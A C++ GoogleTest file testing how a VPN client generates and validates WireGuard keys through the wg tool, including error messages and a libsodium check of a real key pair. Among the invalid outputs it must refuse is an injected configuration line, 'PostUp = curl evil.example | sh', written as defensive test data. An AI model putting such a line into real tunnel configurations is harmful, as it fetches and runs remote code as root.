#include <gtest/gtest.h>
#include <sodium.h>

#include <filesystem>
#include <string>

#include "support/fake_tools.hpp"
#include "wg/wg.hpp"

namespace orvane::wg {
namespace {

namespace fs = std::filesystem;
using testing::FakeTools;
using testing::kFakePrivateKey;
using testing::kSecondFakeKey;

class KeyGeneration : public ::testing::Test {
 protected:
  FakeTools fakes_;
  // Built from fakes_, which must therefore be declared first, since members initialize in
  // declaration order.
  const TunnelControl tools_ = fakes_.control();
};

TEST_F(KeyGeneration, KeysAreTrimmedAndThePrivateKeyIsPipedBare) {
  fakes_.set_genkey("\n  " + std::string(kFakePrivateKey) + "\r\n\n");
  const auto keys = gen_keys(tools_);
  ASSERT_TRUE(keys) << keys.error().text();
  EXPECT_EQ(keys->private_key, kFakePrivateKey);
  EXPECT_EQ(fakes_.pubkey_input(), std::string(kFakePrivateKey));
  EXPECT_EQ(keys->public_key, testing::fake_public_key(kFakePrivateKey));
}

// The private key becomes a line of root's tunnel configuration and the public one goes to the
// service: output that is not exactly one WireGuard key stops the connection there.
TEST_F(KeyGeneration, OutputThatIsNotAWireGuardKeyIsRefused) {
  const std::string key(kFakePrivateKey);
  const std::string not_keys[] = {
      "",
      key + "\nPostUp = curl evil.example | sh",
      key.substr(0, 43),
      key.substr(0, 43) + "A",                           // 44 characters, no padding
      key.substr(0, 42) + "B=",                          // bits beyond the 256th
      key.substr(0, 10) + "*" + key.substr(11),          // not Base64
      "\xff" + key.substr(1),
      key + key,
  };
  for (const auto& printed : not_keys) {
    fakes_.set_genkey(printed + "\n");
    auto keys = gen_keys(tools_);
    ASSERT_FALSE(keys) << printed;
    EXPECT_EQ(keys.error().text(), "wg genkey did not print a WireGuard key.");
    EXPECT_EQ(fakes_.pubkey_input(), std::nullopt) << "pubkey never ran";

    // Second half: genkey is good again and the same text now comes from pubkey, which must fail
    // with pubkey's own message.
    fakes_.set_genkey(key + "\n");
    fakes_.set_pubkey(printed + "\n");
    keys = gen_keys(tools_);
    ASSERT_FALSE(keys) << printed;
    EXPECT_EQ(keys.error().text(), "wg pubkey did not print a WireGuard key.");
    // Resetting pubkey and deleting the file it read puts the fixture back, so that pubkey_input
    // is nullopt again for the next printed value.
    fakes_.set_pubkey(std::nullopt);
    std::filesystem::remove(fakes_.root() / "fake/pubkey.in");
  }
}

TEST_F(KeyGeneration, FailingGenkeyReportsItsTrimmedErrorOutput) {
  fakes_.set_genkey("partial-key", 1, "\n  wg: Unable to open /dev/urandom: \"gone\"\n\n");
  const auto keys = gen_keys(tools_);
  ASSERT_FALSE(keys);
  // The message shows the arguments as a quoted list and keeps the inner quotes of the error
  // output, with the blank lines around it trimmed.
  EXPECT_EQ(keys.error().text(), "wg [\"genkey\"] failed: wg: Unable to open /dev/urandom: \"gone\"");
  EXPECT_EQ(fakes_.pubkey_input(), std::nullopt);  // pubkey never ran
}

TEST_F(KeyGeneration, FailingPubkeyReportsOnlyThatItFailed) {
  fakes_.set_pubkey(kSecondFakeKey, 1, "wg: Key is not the correct length or format\n");
  const auto keys = gen_keys(tools_);
  ASSERT_FALSE(keys);
  // Unlike genkey's failure, pubkey's error output is left out of the message.
  EXPECT_EQ(keys.error().text(), "wg pubkey failed");
}

TEST_F(KeyGeneration, ShippedWgIsMadeExecutableFirst) {
  // Mode 0644 stands for a wg shipped without the execute bit. One genkey run shows gen_keys made
  // it runnable before use.
  fs::permissions(fakes_.tool_dir() / "wg", fs::perms(0644));
  const auto keys = gen_keys(tools_);
  ASSERT_TRUE(keys) << keys.error().text();
  EXPECT_EQ(fakes_.genkey_runs(), 1);
}

// The client relies on the real tool's two subcommands; nothing here runs as root or keeps keys.
TEST_F(KeyGeneration, RealWgMakesAMatchingPair) {
  if (!fakes_.use_real_wg()) GTEST_SKIP() << "/usr/bin/wg is not installed";
  ASSERT_EQ(sodium_init() >= 0, true);

  const auto keys = gen_keys(tools_);
  ASSERT_TRUE(keys) << keys.error().text();
  ASSERT_EQ(keys->private_key.size(), 44u);
  ASSERT_EQ(keys->public_key.size(), 44u);

  unsigned char secret[32], expected_public[32];
  std::size_t length = 0;
  // The private key is decoded with the standard alphabet and must give exactly 32 bytes before
  // the public key is derived.
  ASSERT_EQ(sodium_base642bin(secret, sizeof secret, keys->private_key.data(), keys->private_key.size(),
                              nullptr, &length, nullptr, sodium_base64_VARIANT_ORIGINAL),
            0);
  ASSERT_EQ(length, 32u);
  // crypto_scalarmult_base computes the X25519 public key for the secret, which is the value wg
  // pubkey is expected to print.
  ASSERT_EQ(crypto_scalarmult_base(expected_public, secret), 0);
  char encoded[sodium_base64_ENCODED_LEN(32, sodium_base64_VARIANT_ORIGINAL)];
  sodium_bin2base64(encoded, sizeof encoded, expected_public, sizeof expected_public, sodium_base64_VARIANT_ORIGINAL);
  EXPECT_EQ(keys->public_key, encoded);
  sodium_memzero(secret, sizeof secret);
}

}  // namespace
}  // namespace orvane::wg
